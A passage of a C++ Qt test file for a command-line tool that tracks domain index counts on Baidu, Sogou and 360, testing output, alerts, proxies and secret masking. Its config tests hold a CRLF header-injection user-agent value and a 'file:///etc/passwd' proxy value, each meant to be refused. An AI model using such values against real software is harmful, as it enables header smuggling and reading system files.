#include "query/ClientSettings.h"
#include "query/Engine.h"
#include "store/DerivedRows.h"
#include "store/StorePlace.h"
#include "store/file/BatchLock.h"
#include "store/file/FileStore.h"
#include "store/file/SqlDatabase.h"
#include "store/team/PgBatch.h"
#include "store/team/PgConnection.h"
#include "store/team/PgStore.h"
#include "support/BadStores.h"
#include "support/DomainInputs.h"

#include "support/CsvReader.h"
#include "support/FakeEnginePages.h"
#include "support/LoopbackServer.h"
#include "support/PgFixture.h"
#include "support/PushReceiver.h"
#include "support/SampleRows.h"
#include "support/SecretAddresses.h"
#include "support/StoreFixture.h"
#include "support/StoreKinds.h"
#include "support/TestFiles.h"
#include "support/TodayEngine.h"

#include <QDir>
#include <QElapsedTimer>
#include <QFile>
#include <QFileInfo>
#include <QJsonArray>
#include <QJsonDocument>
#include <QJsonObject>
#include <QProcess>
#include <QRegularExpression>
#include <QSet>
#include <QTest>

#include <algorithm>
#include <atomic>
#include <csignal>
#include <future>
#include <mutex>
#include <pty.h>
#include <sys/mount.h>
#include <sys/stat.h>
#include <sys/wait.h>
#include <thread>
#include <unistd.h>

using namespace std::chrono_literals;

namespace {

struct Result
{
    int status = -1;
    QByteArray out;
    QByteArray err;
};

// Runs talvexa-cli with no display, through the engine as proxy (for
// https too, trusting the test authority).
Result cli(const QStringList &arguments, const QByteArray &proxy = {}, const QByteArray &input = {},
           const QString &lang = QStringLiteral("zh_CN.UTF-8"))
{
    QProcess process;
    QProcessEnvironment env = QProcessEnvironment::systemEnvironment();
    env.remove("DISPLAY");
    env.remove("WAYLAND_DISPLAY");
    env.remove("no_proxy");
    env.remove("NO_PROXY");
    // The users' language unless told, whatever the machine running the
    // tests speaks.
    env.remove("LC_ALL");
    env.remove("LC_MESSAGES");
    env.insert("LANG", lang);
    if (!proxy.isEmpty()) {
        // The engine through the proxy; the loopback receivers of alerts
        // directly.
        env.insert("no_proxy", "127.0.0.1");
        env.insert("http_proxy", QString::fromLatin1(proxy));
        env.insert("https_proxy", QString::fromLatin1(proxy));
        env.insert("CURL_CA_BUNDLE", QFile::decodeName(TodayEngine::caFile()));
    }
    process.setProcessEnvironment(env);
    process.start(QStringLiteral(TALVEXA_CLI), arguments);
    process.write(input);
    process.closeWriteChannel();
    if (!process.waitForFinished(60000))
        return {};
    return {process.exitStatus() == QProcess::NormalExit ? process.exitCode() : -2,
            process.readAllStandardOutput(), process.readAllStandardError()};
}

} // namespace

class TestCli : public QObject
{
    Q_OBJECT
private slots:
    void runStoresRowsAndTellsThem();
    void runAsksAsTodaysClient();
    void runAsksEveryEngineSet();
    void runOnATerminalClearsItsProgressLine();
    void runSpeaksEnglishUnderC();
    void runHeaderFollowsTheLocale_data();
    void runHeaderFollowsTheLocale();
    void alertsRaisedOnceAndDeliveredOnce();
    void alertsSpeakEnglishUnderC();
    void runWithoutWaitEndsWhenEveryLaneRests();
    void runEndsWhenNoLaneConnects();
    void config_data();
    void config();
    void configMasksSecrets();
    void storedSettingsNotInEffect_data();
    void storedSettingsNotInEffect();
    void runExitStatus_data();
    void runExitStatus();
    void unopenableStoresAreLeftAlone_data();
    void unopenableStoresAreLeftAlone();
    void terminatedRunStoresWhatWasOut();
    void rowsTheStoreRefusesWaitInAJournal_data();
    void rowsTheStoreRefusesWaitInAJournal();
    void fullDiskLosesNoRow();
    void oneBatchPerStore_data();
    void oneBatchPerStore();
    void hardLinkedNamesKeepEveryRow();
    void hardLinkInAnotherFolderIsNotOpened();
    void initMakesAnEmptyStoreOnce();
    void copyMakesTheSameStore();
    void teamStoreThroughTheCommandLine();
    void storeOfAnEarlierVersion_data() { storeKindTable(); }
    void storeOfAnEarlierVersion();
    void storeOfALaterVersionIsRefused_data() { storeKindTable(); }
    void storeOfALaterVersionIsRefused();
    void teamStoreAddressShownWithoutPassword_data();
    void teamStoreAddressShownWithoutPassword();
    void workersShareOneBatch();
    void domainList();
    void domainsAreCleaned_data();
    void domainsAreCleaned();
    void tidyMergesNamesStoredUncleaned();
    void storePreparedOnceSaysSo();
    void enginesInExportAndRunLines();
    void exportAsCsv();
    void exportKeepsFiguresALaterFailureHid();
    void exportLeavesWhatWasNotObtainedEmpty_data();
    void exportLeavesWhatWasNotObtainedEmpty();
    void exportWritesIntoWhatItIsGiven();
    void exportedFileModes_data();
    void exportedFileModes();
    void badArguments_data();
    void badArguments();
    void pushPagesNotIndexed();
    void pushTrustsTheInterfacesCount();
    void pushRefusedTokenEndsIt();
    void runPushesAfterItWhenAsked();
    void pagesAsCsv_data() { storeKindTable(); }
    void pagesAsCsv();
};

// talvexa-cli with stdout and stderr on one terminal (a pseudo-terminal),
// as a user runs it: everything it wrote, as the terminal got it.
QByteArray cliOnTerminal(const QStringList &arguments, const QByteArray &proxy)
{
    // Prepared before the fork: the child only calls execve.
    QList<QByteArray> args{QByteArray(TALVEXA_CLI)};
    for (const QString &a : arguments)
        args << a.toUtf8();
    QList<QByteArray> env;
    QProcessEnvironment system = QProcessEnvironment::systemEnvironment();
    for (const char *drop : {"DISPLAY", "WAYLAND_DISPLAY", "no_proxy", "NO_PROXY", "LC_ALL"})
        system.remove(QString::fromLatin1(drop));
    system.insert("LANG", "zh_CN.UTF-8");
    system.insert("http_proxy", QString::fromLatin1(proxy));
    for (const QString &name : system.keys())
        env << (name + u'=' + system.value(name)).toUtf8();
    std::vector<char *> argv, envp;
    for (QByteArray &a : args)
        argv.push_back(a.data());
    argv.push_back(nullptr);
    for (QByteArray &e : env)
        envp.push_back(e.data());
    envp.push_back(nullptr);

    int terminal = -1;
    const pid_t child = ::forkpty(&terminal, nullptr, nullptr, nullptr);
    if (child == 0) {
        ::execve(argv[0], argv.data(), envp.data());
        ::_exit(127);
    }
    if (child < 0)
        return {};
    QByteArray got;
    char buffer[4096];
    for (;;) {
        const ssize_t n = ::read(terminal, buffer, sizeof buffer);
        if (n <= 0) // EIO once the child has closed its side
            break;
        got.append(buffer, n);
    }
    ::close(terminal);
    int status = 0;
    ::waitpid(child, &status, 0);
    return got;
}

// On a terminal, the progress line is cleared before anything else is
// written: every row starts a line of its own.
void TestCli::runOnATerminalClearsItsProgressLine()
{
    LoopbackServer server(classicEngine);
    StoreFixture f;
    f.useClassicClient();
    for (const char *d : {"a.com", "bb.com", "ccc.com"})
        f.store->addDomain(QString::fromLatin1(d));
    const QByteArray shown =
        cliOnTerminal({"run", "--store", f.path(), "--delay", "1"}, "http://" + server.address());
    QVERIFY2(shown.contains("[1/3]"), shown.constData()); // the progress line was there
    int rows = 0;
    for (QByteArray line : shown.split('\n')) {
        // What stays on the terminal of a line: what follows its last
        // carriage return (the pty turns each line break into CR LF).
        line.replace("\r\n", "\n");
        if (line.endsWith('\r'))
            line.chop(1);
        const QByteArray visible = line.mid(line.lastIndexOf('\r') + 1);
        if (!visible.contains('\t'))
            continue;
        ++rows;
        QVERIFY2(QRegularExpression(QStringLiteral("^(\\x1b\\[K)?(a|bb|ccc)\\.com\t"))
                     .match(QString::fromUtf8(visible))
                     .hasMatch(),
                 line.toPercentEncoding(" \t[]/").constData());
    }
    QCOMPARE(rows, 3);
    QVERIFY2(shown.contains(QStringLiteral("3 个全部取得").toUtf8()), shown.constData());
}

// Under LANG=C what a run says is English, the wording it shares with the
// window too.
void TestCli::runSpeaksEnglishUnderC()
{
    LoopbackServer server(classicEngine);
    StoreFixture f;
    f.useClassicClient();
    const Result set =
        cli({"domains", "--store", f.path(), "--set", "-"}, {}, "a.com\n\nA.com\n", "C");
    QCOMPARE(set.status, 0);
    QCOMPARE(QString::fromUtf8(set.err),
             QStringLiteral("0 lines cleaned, 2 left out: line 2: blank; line 3: repeats a.com\n"));
    const Result run =
        cli({"run", "--store", f.path(), "--delay", "1"}, "http://" + server.address(), {}, "C");
    QCOMPARE(run.status, 0);
    QCOMPARE(QString::fromUtf8(run.err),
             QStringLiteral("Done: 1 of 1 domains stored, 1 with every answer; 100% of the "
                            "figures obtained\n"));
    const Result refused = cli({"run", "--store", f.path(), "not a domain"}, {}, {}, "en_GB.UTF-8");
    QCOMPARE(refused.status, 2);
    QVERIFY2(refused.err.contains("line 1: \"not a domain\" is no domain"),
             refused.err.constData());
}

// The column names follow the language of everything else the run says;
// any C locale (C.UTF-8 too) is English.
void TestCli::runHeaderFollowsTheLocale_data()
{
    QTest::addColumn<QString>("lang");
    QTest::addColumn<QString>("header");
    QTest::addColumn<QString>("done");
    QTest::addColumn<QString>("engines"); // the setting; empty: never set
    const QString chinese =
        "域名\t总收录\t昨日收录\t一周收录\t一月收录\t一年收录\t百度外链\t快照日期\t"
        "Site首页第一?\t未取得\n";
    const QString english = "domain\ttotal\tday\tweek\tmonth\tyear\tbacklinks\tsnapshot\t"
                            "home first\tnot obtained\n";
    QTest::newRow("zh_CN.UTF-8") << "zh_CN.UTF-8" << chinese << "完毕："
                                 << "";
    QTest::newRow("C") << "C" << english << "Done: "
                       << "";
    QTest::newRow("C.UTF-8") << "C.UTF-8" << english << "Done: "
                             << "";
    QTest::newRow("C.utf8") << "C.utf8" << english << "Done: "
                            << "";
    QTest::newRow("POSIX") << "POSIX" << english << "Done: "
                           << "";
    // Each engine listed beside Baidu: five columns after Baidu's, in the
    // list's order.
    QTest::newRow("zh_CN.UTF-8, sogou and 360")
        << "zh_CN.UTF-8"
        << QString(chinese).replace(
               "\t未取得", "\t搜狗收录\t搜狗昨日\t搜狗一周\t搜狗一月\t搜狗一年\t360收录\t360昨日"
                           "\t360一周\t360一月\t360一年\t未取得")
        << "完毕："
        << "baidu sogou 360";
    QTest::newRow("C, 360") << "C"
                            << QString(english).replace("\tnot obtained",
                                                        "\t360 total\t360 day\t360 week\t360 "
                                                        "month\t360 year\tnot obtained")
                            << "Done: "
                            << "360 baidu";
}

void TestCli::runHeaderFollowsTheLocale()
{
    QFETCH(QString, lang);
    QFETCH(QString, header);
    QFETCH(QString, done);
    QFETCH(QString, engines);
    StoreFixture f; // no domain: nothing is asked
    if (!engines.isEmpty())
        f.store->setSetting(QStringLiteral("engines"), engines);
    f.store.reset();
    const Result r = cli({"run", "--store", f.path(), "--header"}, {}, {}, lang);
    QCOMPARE(r.status, 0);
    QCOMPARE(QString::fromUtf8(r.out), header);
    QVERIFY2(r.err.startsWith(done.toUtf8()), r.err.constData());
}

// A run raises an alert in the transaction of its row; a webhook that
// fails gets it with the next run, and no channel gets it twice.
void TestCli::alertsRaisedOnceAndDeliveredOnce()
{
    LoopbackServer server(classicEngine);
    std::atomic<bool> receiverUp{false};
    LoopbackServer receiver([&receiverUp](LoopbackServer::Connection &c) {
        if (receiverUp)
            c.respond("{}");
        else
            c.respond("down", "503 Service Unavailable");
    });
    StoreFixture f;
    f.useClassicClient();
    f.store->addDomain("a.com");
    // Yesterday a million pages; the engine says 1,005 today.
    QueryRun yesterday = sampleRow("a.com", QDate::currentDate().addDays(-1), 1000000);
    AnswerRecords fine{};
    fine.fill(AnswerRecord{AnswerOutcome::Read, 200});
    f.store->appendRow("a.com", yesterday.queryTime, yesterday.result, fine);
    f.store->setSetting("notify.webhook",
                        "http://" + QString::fromLatin1(receiver.address()) + "/hook");
    f.store->setSetting("notify.dingtalk.secret", "SECabcdef");
    const QString proxy = "http://" + QString::fromLatin1(server.address());

    const Result first = cli({"run", "--store", f.path(), "--delay", "1"}, proxy.toLatin1());
    QVERIFY2(first.err.contains(QStringLiteral("本次运行产生 1 条提醒").toUtf8()),
             first.err.constData());
    QVERIFY2(first.err.contains(QStringLiteral("Webhook：未能发送（HTTP 503）").toUtf8()),
             first.err.constData());
    Result listed = cli({"alerts", "--store", f.path()});
    QCOMPARE(listed.status, 0);
    QList<QByteArray> fields = listed.out.trimmed().split('\t');
    QCOMPARE(fields.value(1), QByteArray("a.com"));
    QCOMPARE(fields.value(2), QStringLiteral("总收录下降").toUtf8());
    QVERIFY(fields.value(3).startsWith(QStringLiteral("99%，1,000,000 → 1,005").toUtf8()));
    QCOMPARE(fields.size(), 4); // not sent

    // The same day again: nothing new is raised; the waiting alert goes out.
    receiverUp = true;
    const Result second = cli({"run", "--store", f.path(), "--delay", "1"}, proxy.toLatin1());
    QVERIFY2(!second.err.contains(QStringLiteral("本次运行产生").toUtf8()), second.err.constData());
    QVERIFY2(second.err.contains(QStringLiteral("Webhook：已发送 1 条").toUtf8()),
             second.err.constData());
    const Result third = cli({"run", "--store", f.path(), "--delay", "1"}, proxy.toLatin1());
    QVERIFY2(!third.err.contains(QStringLiteral("Webhook").toUtf8()), third.err.constData());
    QCOMPARE(receiver.requests().size(), 2);
    const QJsonObject body = QJsonDocument::fromJson(receiver.requests()[1].body).object();
    QCOMPARE(body.value("alerts").toArray().size(), 1);
    listed =
        cli({"alerts", "--store", f.path(), "--since", QDate::currentDate().toString(Qt::ISODate)});
    fields = listed.out.trimmed().split('\t');
    QCOMPARE(fields.size(), 5); // sent, with its time
    // None: stdout stays the (empty) list, stderr says so.
    const Result none = cli({"alerts", "--store", f.path(), "--since", "2999-01-01"});
    QCOMPARE(none.out, QByteArray());
    QVERIFY2(none.err.contains(QStringLiteral("2999-01-01 以来没有提醒").toUtf8()),
             none.err.constData());

    // Secrets are not shown whole; a test message goes through each channel.
    const Result config = cli({"config", "--store", f.path()});
    QVERIFY(config.out.contains("notify.dingtalk.secret\t****\t"));
    QVERIFY(!config.out.contains("SECabcdef"));
    const Result test = cli({"notify", "--store", f.path(), "--test"}, proxy.toLatin1());
    QCOMPARE(test.status, 0);
    QCOMPARE(test.out, QStringLiteral("Webhook\t已送达\tHTTP 200\n").toUtf8());
    QCOMPARE(receiver.requests().size(), 3);
    QVERIFY(QJsonDocument::fromJson(receiver.requests()[2].body).object().value("test").toBool());
}

// What the channels answered is told in English under LANG=C too.
void TestCli::alertsSpeakEnglishUnderC()
{
    LoopbackServer server(classicEngine);
    StoreFixture f;
    f.useClassicClient();
    f.store->addDomain("a.com");
    const QueryRun yesterday = sampleRow("a.com", QDate::currentDate().addDays(-1), 1000000);
    AnswerRecords fine{};
    fine.fill(AnswerRecord{AnswerOutcome::Read, 200});
    f.store->appendRow("a.com", yesterday.queryTime, yesterday.result, fine);
    f.store->setSetting("notify.wecom", "http://127.0.0.1:1/send?key=k");
    const Result run =
        cli({"run", "--store", f.path(), "--delay", "1"}, "http://" + server.address(), {}, "C");
    QVERIFY2(run.err.contains("1 alerts raised by this run."), run.err.constData());
    QVERIFY2(run.err.contains("Alerts sent: WeCom: not sent ("), run.err.constData());
    QVERIFY2(run.err.contains("sent again on the next run"), run.err.constData());
    const Result test = cli({"notify", "--store", f.path(), "--test"}, {}, {}, "C");
    QVERIFY2(test.out.startsWith("WeCom\tfailed\t"), test.out.constData());
}

void TestCli::runStoresRowsAndTellsThem()
{
    LoopbackServer server(classicEngine);
    StoreFixture f;
    f.useClassicClient();
    for (const char *d : {"a.com", "bb.com", "ccc.com"})
        f.store->addDomain(QString::fromLatin1(d));
    const Result r =
        cli({"run", "--store", f.path(), "--delay", "1"}, "http://" + server.address());
    QCOMPARE(r.status, 0);
    QCOMPARE(server.requests().size(), 21);
    const QList<QByteArray> lines = r.out.split('\n');
    QCOMPARE(lines.size(), 4);
    // The home-page flag in the same words as the CSV's.
    QCOMPARE(lines[0], QByteArray("a.com\t1005\t2005\t3005\t4005\t5005\t6005\t2021-03-04\t是\t"));
    QCOMPARE(lines[2].split('\t').value(0), QByteArray("ccc.com"));
    QVERIFY2(r.err.contains("3 个全部取得"), r.err.constData());
    for (const char *d : {"a.com", "bb.com", "ccc.com"}) {
        const QList<HistoryRow> rows = f.store->dayHistory(QString::fromLatin1(d));
        QCOMPARE(rows.size(), 1);
        QVERIFY(rows[0].answers.has_value());
    }
    // Domains given on the line are queried, cleaned, without touching the
    // list; --header names the columns first.
    const Result given =
        cli({"run", "--store", f.path(), "--delay", "1", "--header", "HTTP://X.org/"},
            "http://" + server.address());
    QCOMPARE(given.status, 0);
    const QList<QByteArray> out = given.out.split('\n');
    QCOMPARE(out.value(0).split('\t').size(), lines[0].split('\t').size());
    QVERIFY(out.value(0).startsWith(QStringLiteral("域名\t总收录\t").toUtf8()));
    QVERIFY(out.value(1).startsWith("x.org\t1005\t"));
    QVERIFY2(given.err.contains(QStringLiteral("HTTP://X.org/ → x.org").toUtf8()),
             given.err.constData());
    QCOMPARE(f.store->domains(), (QStringList{"a.com", "bb.com", "ccc.com"}));
    // Nothing that is a domain: refused before anything is asked.
    const qsizetype asked = server.requests().size();
    QCOMPARE(cli({"run", "--store", f.path(), "not a domain"}, "http://" + server.address()).status,
             2);
    QCOMPARE(server.requests().size(), asked);
}

void TestCli::runAsksAsTodaysClient()
{
    TodayEngine engine;
    StoreFixture f;
    const QStringList domains = {"www.example.com", "blog.example.org", "x.example.net"};
    for (const QString &d : domains)
        f.store->addDomain(d);
    const Result r = cli({"run", "--store", f.path(), "--delay", "1"}, engine.proxy());
    QVERIFY2(r.status == 0, r.err.constData());
    const QList<QByteArray> lines = r.out.trimmed().split('\n');
    QCOMPARE(lines.size(), domains.size());
    for (int i = 0; i < int(domains.size()); ++i) {
        const QString &d = domains[i];
        const QList<QByteArray> fields = lines[i].split('\t');
        QCOMPARE(fields.value(0), d.toUtf8());
        QCOMPARE(fields.value(1).toInt(), TodayEngine::total(d));
        QCOMPARE(fields.value(6).toInt(), TodayEngine::backlinks(d));
        QCOMPARE(fields.value(9), QByteArray()); // nothing missing
        QCOMPARE(f.store->dayHistory(d).value(0).result.total, TodayEngine::total(d));
    }
    QCOMPARE(engine.homeVisits(), 1);
}

// `engines` set through config: the run asks 360 and Sogou beside Baidu
// and stores their figures with each row; Sogou's refusals rest its lane
// for Sogou alone, and the summary names the engine that refused.
void TestCli::runAsksEveryEngineSet()
{
    TodayEngine engine;
    engine.setBudget(Engine::Sogou, {4, 1.0, 200});
    StoreFixture f;
    const QStringList domains = {"www.example.com", "blog.example.org", "x.example.net"};
    for (const QString &d : domains)
        f.store->addDomain(d);
    const Result refused = cli({"config", "--store", f.path(), "engines", "baidu bing"});
    QCOMPARE(refused.status, 2);
    QVERIFY2(refused.err.contains("bing"), refused.err.constData());
    QCOMPARE(cli({"config", "--store", f.path(), "engines", "baidu 360 sogou"}).status, 0);
    QCOMPARE(cli({"config", "--store", f.path(), "cooldown", "1"}).status, 0);
    const Result r = cli({"run", "--store", f.path(), "--delay", "1"}, engine.proxy());
    QVERIFY2(r.status == 0, r.err.constData());
    QVERIFY(engine.refusedByBudget(Engine::Sogou) > 0);
    QVERIFY2(r.err.contains(QStringLiteral("搜狗拒绝").toUtf8()), r.err.constData());
    QVERIFY2(!r.err.contains(QStringLiteral("百度拒绝").toUtf8()), r.err.constData());
    for (const QString &d : domains) {
        const HistoryRow row = f.store->dayHistory(d).value(0);
        QCOMPARE(row.result.total, TodayEngine::total(d));
        QCOMPARE(row.engines.size(), 2);
        for (const EngineFigures &e : row.engines) {
            for (int w = 0; w < IndexWindows; ++w) {
                QVERIFY(outcome::obtained(e.figures[std::size_t(w)].answer.outcome));
                QCOMPARE(e.figures[std::size_t(w)].count,
                         TodayEngine::indexedOn(e.engine, d, IndexWindow(w)));
            }
        }
    }
}

// The budget spent and the only lane resting for ten minutes: the run says
// so, and with --no-wait ends instead of waiting; what was not asked is
// stored as not obtained, and the exit status says so.
void TestCli::runWithoutWaitEndsWhenEveryLaneRests()
{
    TodayEngine engine;
    engine.setBudget({2, 0.01, 60000});
    StoreFixture f;
    for (const char *d : {"a.example.com", "b.example.com"})
        f.store->addDomain(QString::fromLatin1(d));
    QElapsedTimer clock;
    clock.start();
    const Result r = cli({"run", "--store", f.path(), "--delay", "1", "--no-wait"}, engine.proxy());
    QCOMPARE(r.status, 3);
    QVERIFY(clock.elapsed() < 30000);
    for (const QString &says :
         {QStringLiteral("全部在休息"), QStringLiteral("按 --no-wait，本次运行现在结束"),
          QStringLiteral("本机直连 百度要求安全验证（连续 1 次），还需 "),
          QStringLiteral("百度拒绝了 1 项查询"),
          // The end line counts the wait and the refusal.
          QStringLiteral("等待线路恢复 1 次，百度拒绝 1 项查询")})
        QVERIFY2(r.err.contains(says.toUtf8()), r.err.constData());
    QCOMPARE(engine.refusedByBudget(), 1);
    const QList<HistoryRow> rows = f.store->dayHistory(QStringLiteral("a.example.com"));
    QCOMPARE(rows.size(), 1);
    QList<AnswerOutcome> outcomes;
    for (const AnswerRecord &a : *rows[0].answers)
        outcomes << a.outcome;
    QCOMPARE(std::count_if(outcomes.begin(), outcomes.end(), &outcome::obtained), 2);
    QCOMPARE(outcomes.count(AnswerOutcome::Blocked), 1); // asked, refused
    QCOMPARE(outcomes.count(AnswerOutcome::NotAsked), 4);
    QVERIFY2(r.err.contains(QStringLiteral("被拦截 1 项，未查询 4 项").toUtf8()),
             r.err.constData());
    QVERIFY2(!r.err.contains(QStringLiteral("查询失败").toUtf8()), r.err.constData());
    // The half-done row's line: a dash for every figure not obtained, and
    // why in words.
    const QList<QByteArray> fields = r.out.trimmed().split('\t');
    QCOMPARE(fields.size(), 10);
    QCOMPARE(fields[1].toInt(), TodayEngine::total("a.example.com"));
    QCOMPARE(fields.mid(3, 5), QList<QByteArray>(5, QStringLiteral("—").toUtf8()));
    QVERIFY2(fields[9].endsWith(QStringLiteral("百度外链：未查询；快照日期：未查询").toUtf8()),
             fields[9].constData());
    QVERIFY(f.store->dayHistory(QStringLiteral("b.example.com")).isEmpty());
}

// A proxy that refuses connections and one that answers CONNECT with a
// redirect to the captcha: neither is the engine asking for verification.
// The run does not wait through their breaks; it ends, naming each lane
// and its failure.
void TestCli::runEndsWhenNoLaneConnects()
{
    LoopbackServer redirecting([](LoopbackServer::Connection &c) {
        c.respond({}, "302 Found",
                  "Location: https://wappass.baidu.com/static/captcha/tuxing.html\r\n");
    });
    int dead = 0;
    {
        LoopbackServer closed([](LoopbackServer::Connection &) {});
        dead = closed.port();
    }
    StoreFixture f;
    f.store->setSetting("proxies",
                        QStringLiteral("http://u:secret@127.0.0.1:%1 http://127.0.0.1:%2")
                            .arg(dead)
                            .arg(redirecting.port()));
    f.store->setSetting("direct", "no");
    for (const char *d : {"a.example.com", "b.example.com"})
        f.store->addDomain(QString::fromLatin1(d));
    f.store.reset();
    const Result r = cli({"run", "--store", f.path(), "--delay", "1"});
    QCOMPARE(r.status, 3);
    const QString err = QString::fromUtf8(r.err);
    for (const QString &says :
         {QStringLiteral("所有查询线路都无法连接百度，查询已结束："),
          QStringLiteral("代理 127.0.0.1:%1 连接失败：").arg(dead),
          QStringLiteral("代理 127.0.0.1:%1 拒绝转发：").arg(redirecting.port())})
        QVERIFY2(err.contains(says), qPrintable(err));
    QVERIFY2(!err.contains(QStringLiteral("安全验证")), qPrintable(err));
    QVERIFY(!err.contains(QStringLiteral("secret")));
}

void TestCli::config_data()
{
    QTest::addColumn<QStringList>("arguments");
    QTest::addColumn<int>("status");
    QTest::addColumn<QString>("client"); // the listing afterwards
    QTest::addColumn<QString>("agent");
    QTest::addColumn<QByteArray>("says");
    QTest::addColumn<QString>("lanes"); // the listing's lane lines
    const QString agent = QString::fromLatin1(ClientSettings::DefaultAgent);
    const QString lanes = "proxies\t\t\ndirect\tyes\tyes\ncooldown\t600\t600\n";
    QTest::newRow("list") << QStringList{} << 0 << "today" << agent << QByteArray() << lanes;
    QTest::newRow("set client") << QStringList{"client", "classic"} << 0 << "classic" << agent
                                << QByteArray() << lanes;
    QTest::newRow("set agent") << QStringList{"agent", "Mozilla/5.0 (X11) Firefox/140.0"} << 0
                               << "today"
                               << "Mozilla/5.0 (X11) Firefox/140.0" << QByteArray() << lanes;
    QTest::newRow("unset") << QStringList{"--unset", "client"} << 0 << "today" << agent
                           << QByteArray() << lanes;
    QTest::newRow("unknown name") << QStringList{"colour", "red"} << 2 << "classic" << agent
                                  << QByteArray("colour") << lanes;
    QTest::newRow("bad client") << QStringList{"client", "modern"} << 2 << "classic" << agent
                                << QByteArray("today") << lanes;
    QTest::newRow("agent with a line break")
        << QStringList{"agent", "Mozilla/5.0\r\nX-Evil: 1"} << 2 << "classic" << agent
        << QByteArray("ASCII") << lanes;
    QTest::newRow("unset unknown") << QStringList{"--unset", "colour"} << 2 << "classic" << agent
                                   << QByteArray("colour") << lanes;
    QTest::newRow("name without value")
        << QStringList{"client"} << 2 << "classic" << agent << QByteArray() << lanes;
    QTest::newRow("set proxies")
        << QStringList{"proxies", "http://10.0.0.1:8080\nsocks5h://u:p@10.0.0.2:1080"} << 0
        << "today" << agent << QByteArray()
        << "proxies\thttp://10.0.0.1:8080 socks5h://u:****@10.0.0.2:1080\t\ndirect\tyes\tyes\n"
           "cooldown\t600\t600\n";
    QTest::newRow("bad proxy") << QStringList{"proxies", "10.0.0.1:8080"} << 2 << "classic" << agent
                               << QByteArray("http://") << lanes;
    QTest::newRow("no lane left") << QStringList{"direct", "no"} << 2 << "classic" << agent
                                  << QByteArray("代理") << lanes;
    QTest::newRow("bad cooldown") << QStringList{"cooldown", "0"} << 2 << "classic" << agent
                                  << QByteArray("1 到 14400") << lanes;
    QTest::newRow("team lease") << QStringList{"batch_lease", "20"} << 0 << "today" << agent
                                << QByteArray() << lanes;
    QTest::newRow("bad team lease") << QStringList{"batch_lease", "0"} << 2 << "classic" << agent
                                    << QByteArray("1 到 3600") << lanes;
}

void TestCli::config()
{
    QFETCH(QStringList, arguments);
    QFETCH(int, status);
    QFETCH(QString, client);
    QFETCH(QString, agent);
    QFETCH(QByteArray, says);
    QFETCH(QString, lanes);
    StoreFixture f;
    if (status != 0) // a refusal must leave what was set
        f.useClassicClient();
    f.store.reset();
    const Result r = cli(QStringList{"config", "--store", f.path()} + arguments);
    QCOMPARE(r.status, status);
    QVERIFY2(r.err.contains(says), r.err.constData());
    // What was set is said; what was refused is not.
    const QByteArray told = (arguments.value(0) == u"--unset" ? QStringLiteral("已恢复默认值：")
                                                              : QStringLiteral("已设置："))
                                .toUtf8();
    QCOMPARE(r.out.contains(told), status == 0 && !arguments.isEmpty());
    const Result list = cli({"config", "--store", f.path()});
    QCOMPARE(list.status, 0);
    const QString d = QString::fromLatin1(ClientSettings::DefaultAgent);
    // The query settings come first; the alerts' follow.
    QCOMPARE(QString::fromUtf8(list.out).section(u'\n', 0, 4) + u'\n',
             "client\t" + client + "\ttoday\nagent\t" + agent + u'\t' + d + u'\n' + lanes);
}

// Keys, tokens and passwords are listed as ****, and a refused proxy is
// not echoed with its password.
void TestCli::configMasksSecrets()
{
    StoreFixture f;
    const QList<std::pair<QString, QString>> set = {
        {"notify.wecom", "https://qyapi.weixin.qq.com/cgi-bin/webhook/send?key=k-4711"},
        {"notify.dingtalk", "https://oapi.dingtalk.com/robot/send?access_token=t-4711"},
        {"notify.dingtalk.secret", "SECs-4711"},
        {"notify.feishu.secret", "f-4711"},
        {"push.baidu.token", "tok4711"},
        {"notify.webhook", "https://ops:p-4711@hooks.example.com/in"},
        {"notify.smtp", "smtps://robot:m-4711@smtp.example.com:465"},
        {"proxies", "socks5h://u:x-4711@10.0.0.2:1080"}};
    for (const auto &[name, value] : set)
        f.store->setSetting(name, value);
    f.store.reset();
    const Result list = cli({"config", "--store", f.path()});
    QCOMPARE(list.status, 0);
    QVERIFY2(!list.out.contains("4711"), list.out.constData());
    for (const char *shown :
         {"send?key=****\t", "access_token=****\t", "notify.dingtalk.secret\t****\t",
          "notify.feishu.secret\t****\t", "push.baidu.token\t****\t", "ops:****@hooks",
          "robot:****@smtp", "u:****@10.0.0.2"})
        QVERIFY2(list.out.contains(shown), shown);
    // Setting a secret says what was set without showing it.
    const Result token = cli({"config", "--store", f.path(), "push.baidu.token", "tok-4712"});
    QCOMPARE(token.status, 0);
    QCOMPARE(token.out, QStringLiteral("已设置：push.baidu.token = ****\n").toUtf8());
    const Result proxy =
        cli({"config", "--store", f.path(), "proxies", "socks5h://u:x-4712@10.0.0.2:1080"});
    QVERIFY2(proxy.out.contains("u:****@10.0.0.2") && !proxy.out.contains("4712"),
             proxy.out.constData());
    const Result refused =
        cli({"config", "--store", f.path(), "proxies", "http://u:p-4711@h:99999"});
    QCOMPARE(refused.status, 2);
    QVERIFY2(!refused.err.contains("4711") && !refused.err.contains("Invalid"),
             refused.err.constData());
    QVERIFY2(
        refused.err.contains(QStringLiteral("http://u:****@h:99999：端口应为 1 到 65535").toUtf8()),
        refused.err.constData());
}

// A value another program wrote into the setting table and that fails its
// check is told in the listing and as a run starts; a run left without a
// lane by it asks nothing and exits 1, saying why.
void TestCli::storedSettingsNotInEffect_data()
{
    QTest::addColumn<QString>("proxies");
    QTest::addColumn<QString>("direct");
    QTest::addColumn<int>("status");
    QTest::addColumn<QByteArray>("why");
    QStringList many;
    for (int i = 0; i < 1000; ++i)
        many << QStringLiteral("http://10.0.%1.%2:8080").arg(i / 250).arg(i % 250 + 1);
    QTest::newRow("1,000 proxies, direct as well")
        << many.join(u'\n') << "yes" << 0 << QStringLiteral("代理太多").toUtf8();
    QTest::newRow("a file as the only lane")
        << "file:///etc/passwd"
        << "no" << 1 << QStringLiteral("不支持 file 代理").toUtf8();
}

void TestCli::storedSettingsNotInEffect()
{
    QFETCH(QString, proxies);
    QFETCH(QString, direct);
    QFETCH(int, status);
    QFETCH(QByteArray, why);
    TodayEngine engine;
    StoreFixture f;
    f.store->addDomain("www.example.com");
    f.store->setSetting("proxies", proxies);
    f.store->setSetting("direct", direct);
    f.store.reset();
    const Result list = cli({"config", "--store", f.path()});
    QCOMPARE(list.status, 0);
    const QByteArray line = list.out.mid(list.out.indexOf("proxies\t")).split('\n').first();
    QVERIFY2(line.split('\t').value(3).startsWith(QStringLiteral("未生效：").toUtf8()) &&
                 line.contains(why),
             line.right(200).constData());
    const Result run = cli({"run", "--store", f.path(), "--delay", "1"}, engine.proxy());
    QCOMPARE(run.status, status);
